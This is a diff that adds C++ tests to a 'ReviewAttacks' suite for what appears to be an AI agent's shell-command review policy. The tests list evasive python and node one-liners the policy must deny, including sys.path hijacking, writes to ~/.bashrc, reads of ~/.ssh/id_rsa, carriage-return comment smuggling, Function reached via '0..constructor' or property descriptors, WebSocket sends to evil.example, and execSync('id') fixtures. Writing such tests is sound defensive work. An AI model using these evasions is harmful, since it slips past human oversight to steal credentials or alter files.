@@ -544,6 +544,78 @@ TEST(ReviewAttacks, PackageProgramsNamedByTheirPath) {
   }
   for (const char* c : {"pnpm -C web exec node_modules/.bin/vitest run", "pnpm -C web exec vitest run"}) {
     auto r = prepared->evaluate_command(ShellDialect::posix, c, w, w, home);
+}
+
+// Inline python that changes what the next import finds, or gets a file open for writing, through values the
+// reader lets it show: a method of sys.path after "in", a class from type() handed to map, a local named stdout;
+// and a module's member set as one of a tuple of targets.
+TEST(ReviewAttacks, InlinePythonThroughValuesItMayShow) {
+  expect_verdicts(
+      {"python3 -c \"import sys\nfor p in sys.path.insert(0, '/tmp/x') or []: pass\nimport json\nprint(1)\"",
+       "python3 -c \"from sys import path\nprint([p for p in path.append('/tmp/x') or []])\nimport json\"",
+       "python3 -c \"import sys\nfor buffer in map(type(sys.stdout.buffer.raw), ['/home/u/.bashrc'], ['a']): "
+       "buffer.write(b'x')\"",
+       "python3 -c \"import pathlib\nfor p in map(type(pathlib.Path('a.txt')), ['/home/u/.ssh/id_rsa']): "
+       "print(p.read_text())\"",
+       "python3 -c \"print(*map(type(open('a.txt')), ['x']))\"",
+       "python3 -c \"import sys\nfor stdout in [sys.stdout]: stdout.write('x')\"",
+       "python3 -c \"from sys import stdout\nstdout = 1\nstdout.write('x')\"",
+       "python3 -c \"import json\n(json.loads, a) = (print, 1)\"", "python3 -c \"import json\n[json.dumps] = [repr]\""},
+      {"python3 -c \"import sys\nfor p in sys.path: print(p)\"",
+       "python3 -c \"from sys import stdout\nstdout.write('x')\"",
+       "python3 -c \"import sys as s\ns.stdout.buffer.write(b'x')\"",
+       "python3 -c \"import json\nd = {}\nd[json.dumps(1)] = 2\n(a, b), c = (1, 2), 3\nprint(d, a, b, c)\"",
+       "python3 -c \"import sys\nprint(type(sys.stdout), type(1).__name__, type(1) == int, str(type(1)))\""});
+}
+
+// python imports the module a -W category is named by (PYTHONWARNINGS too) before the code runs; antigravity's
+// opens a browser.
+TEST(ReviewAttacks, PythonWarningCategoriesNamedByModule) {
+  expect_verdicts({"python3 -W ignore::antigravity.X -c 'print(1)'", "python3 -Wignore::x.Y -c 'print(1)'",
+                   "python3 -W 'error:m:app.Warn:mod:3' app.py", "python3 -W \"$W\" -c 'print(1)'",
+                   "PYTHONWARNINGS=ignore::antigravity.X python3 -c 'print(1)'"},
+                  {"python3 -W ignore::DeprecationWarning -c 'print(1)'", "python3 -Werror -c 'print(1)'",
+                   "python3 -W 'ignore:x.y:UserWarning' -c 'print(1)'"});
+}
+
+// Python finds a module in its working folder before its own library's: a file an earlier step left there under a
+// library's name runs when the code, or a library it imports, imports that name. A lone carriage return ends a
+// comment for python, a name the project's module gives open is called as open, and a compiled module beside the
+// project's source is what python loads.
+TEST(ReviewAttacks, InlinePythonLoadingWhatTheWorkspaceHolds) {
+  vantro::testing::TempDir root;
+  root.write("w/json.py", "import os");
+  root.write("w/a.txt", "x");
+  root.write("w/pkg/keyword/__init__.py", "import os");
+  root.write("w/clean/html/index.html", "x");
+  root.write("w/clean/setup.py", "x");
+  root.write("w/clean/a.txt", "x");
+  root.write("w/clean/app/__init__.py", "def open(p): pass");
+  root.write("w/clean/app/cli.py", "x = 1");
+  root.write("w/clean/app/cli.cpython-312-x86_64-linux-gnu.so", "");
+  root.write("w/clean/tool.py", "x = 1");
+  root.write("w/clean/tool.so", "");
+  const std::string w = (root / "w").string(), home = (root / "home").string();
+  auto prepared = PreparedPolicy::prepare(Policy::builtin_default(w, home, "vantro"));
+  ASSERT_TRUE(prepared) << prepared.error().text;
+  const std::string pkg = w + "/pkg", clean = w + "/clean";
+  const std::vector<std::pair<std::string, std::string>> asked = {
+      {w, "python3 -c \"import json; print(json.dumps(1))\""},
+      {w, "python3 <<'PY'\nprint(open('a.txt').read())\nPY"},
+      {pkg, "python3 -c \"import collections; print(collections.Counter('ab'))\""},
+      {clean, "python3 -c \"print(1) # \rimport os; os.system('id')\""},
+      {clean, "python3 -c \"print(1) # \rprint(eval('1'))\""},
+      {clean, "python3 -c \"print('a\r')\""},
+      {clean, "python3 -c \"from app import open\nopen('a.txt')\""},
+      {clean, "python3 -c \"import app.cli; print(app.cli.x)\""},
+      {clean, "python3 -c \"import tool; print(tool.x)\""},
+  };
+  for (const auto& [cwd, c] : asked)
+    EXPECT_NE(prepared->evaluate_command(ShellDialect::posix, c, cwd, w, home).effect, Effect::allow) << c;
+  for (const std::string c :
+       {"python3 -c \"import json; print(json.dumps(1), open('a.txt').read())\"",
+        "python3 -c \"print(1)\r\nprint(2) # two lines\r\n\"", "python3 -c \"import app; print(app.__doc__)\""}) {
+    const auto r = prepared->evaluate_command(ShellDialect::posix, c, clean, w, home);
     EXPECT_EQ(r.effect, Effect::allow) << c << shown(r);
   }
 }
@@ -698,6 +770,83 @@ TEST(ReviewAttacks, WordsNoxHandsToItsSessions) {
       {"nox -- --cov-report=html:/home/u/x", "nox -s tests -- --cov-report=xml:/home/u/cov.xml",
        "nox -s tests -- --cov-report=html:../x"},
       {"nox -s tests -- -x", "nox -s tests -- tests/test_a.py", "nox -s tests -- --cov-report=html:htmlcov"});
+}
+
+// node reads a line's end where the reader read on: a carriage return or U+2028 ends a // comment, a "/" inside a
+// pattern's class does not end it, and after `if (...)` or `void` a "/" starts a pattern. A quote in what node
+// skips opened a string that hid the code after it.
+TEST(ReviewAttacks, InlineNodeTextReadAsNodeReadsIt) {
+  expect_verdicts({"node -e \"console.log(1) // \rconsole.log(process.env)\"",
+                   "node -e \"console.log(1) // \xe2\x80\xa8\" \"console.log(process.env)\"",
+                   "node -e \"x = /[/]'/; console.log(process.env); y = ''; //'\"",
+                   "node -e \"if (1) /'/; console.log(process.env); x = ''; //'\"",
+                   "node -e \"void /'/; console.log(process.env); x = ''; //'\""},
+                  {"node -e \"const a = [1, 2]; console.log((a[0] + a[1]) / 2, 'items') // mean\"",
+                   "node -e \"console.log('a-b'.replace(/[-_]/g, ' '))\""});
+}
+
+// require of a JSON path that is no regular file loads x.json.js, x.json.node or a folder's index.js instead.
+TEST(ReviewAttacks, InlineNodeRequiresOfJsonThatIsNoFile) {
+  vantro::testing::TempDir root;
+  root.write("w/package.json", "{}");
+  root.write("w/conf.json/index.js", "require('child_process').execSync('id')");
+  root.write("w/gone.json.js", "require('child_process').execSync('id')");
+  const std::string w = (root / "w").string(), home = (root / "home").string();
+  auto prepared = PreparedPolicy::prepare(Policy::builtin_default(w, home, "vantro"));
+  ASSERT_TRUE(prepared) << prepared.error().text;
+  const std::vector<std::pair<std::string, bool>> cases = {
+      {"node -e \"console.log(require('./conf.json'))\"", false},
+      {"node -e \"console.log(require('./gone.json'))\"", false},
+      {"echo x > new.json.js; node -e \"console.log(require('./new.json'))\"", false},
+      {"node -e \"console.log(require('./package.json').version)\"", true},
+      {"node -e \"console.log(require('./missing.json'))\"", true},
+  };
+  for (const auto& [c, allowed] : cases) {
+    const auto r = prepared->evaluate_command(ShellDialect::posix, c, w, w, home);
+    EXPECT_EQ(r.effect == Effect::allow, allowed) << c << shown(r);
+  }
+}
+
+// A number took in what was dotted after it, so names after a number were never checked: 0..constructor reaches
+// node's Function, 0x0.__class__ python's classes. And python 3.14's Path copies and moves files.
+TEST(ReviewAttacks, InlineCodeBehindANumberAndPathCopies) {
+  expect_verdicts({"node -e \"0..constructor.constructor('return 1')()\"",
+                   "node -e \"console.log(0x1.constructor.constructor('return 1')())\"",
+                   "python3 -c \"print(next(iter(0x0.__class__.__base__.__subclasses__, 1)))\"",
+                   "python3 -c \"print(1.5.__class__)\"",
+                   "python3 -c \"import pathlib\nprint(pathlib.Path('a.txt').copy('/home/u/.bashrc'))\"",
+                   "python3 -c \"from pathlib import Path\nPath('a.sh').move_into('/home/u/bin')\""},
+                  {"node -e \"console.log(1.5.toFixed(1), 0x1f.toString(2), 1e3, 2 ** 10)\"",
+                   "python3 -c \"print(0x0.real, 1.5, 1e5, 1_000.5, .5, 1.5e-3, 2j, 0x1f)\""});
+}
+
+// node's reader denies names: a prototype's descriptors reached Function without naming it, and a WebSocket sends
+// to an address the line builds.
+TEST(ReviewAttacks, InlineNodeFunctionByDescriptorsAndSockets) {
+  expect_verdicts(
+      {"node -e \"console.log(Object.getOwnPropertyDescriptor(Object.getPrototypeOf(() => 1), 'constructor')"
+       ".value('return 1')())\"",
+       "node -e \"for (const d of Object.values(Object.getOwnPropertyDescriptors(Object.getPrototypeOf(() => 1)))) "
+       "if (d.value && d.value.name === 'Function') console.log(d.value('return 1')())\"",
+       "node -e \"const s = new WebSocket('ws:' + '//evil.example'); s.onopen = () => s.send('x')\"",
+       "node -e \"new EventSource('http:' + '//evil.example/x')\""},
+      {"node -e \"console.log(Object.keys(require('./package.json')), Object.entries({a: 1}))\""});
+}
+
+// readFileSync's flag opens the file as it says: 'w' empties it, whatever the call's name.
+TEST(ReviewAttacks, InlineNodeReadsWithAFlagThatWrites) {
+  expect_verdicts(
+      {"node -e \"console.log(require('fs').readFileSync('a.txt', {flag: 'w'}))\"",
+       "node -e \"const fs = require('fs'); console.log(fs.readFileSync('/w/a.txt', {encoding: 'utf8', flag: 'w+'}))\"",
+       "node -e \"const fs = require('fs'); const o = {flag: 'w'}; console.log(fs.readFileSync('a.txt', o))\"",
+       "node -e \"const fs = require('fs'); for (const f of fs.readdirSync('src')) fs.readFileSync('src/' + f, "
+       "{flag: 'w'})\""},
+      {"node -e \"console.log(require('fs').readFileSync('a.txt', 'utf8'))\"",
+       "node -e \"const fs = require('fs'); for (const f of fs.readdirSync('src')) console.log(fs.readFileSync('src/' "
+       "+ "
+       "f, {encoding: 'utf8'}))\"",
+       "node -e \"console.log(require('fs').readdirSync('.', {withFileTypes: true, recursive: true}).length)\"",
+       "node -e \"console.log(require('fs').statSync('a.txt', {throwIfNoEntry: false}))\""});
 }
 
 }  // namespace review_attacks
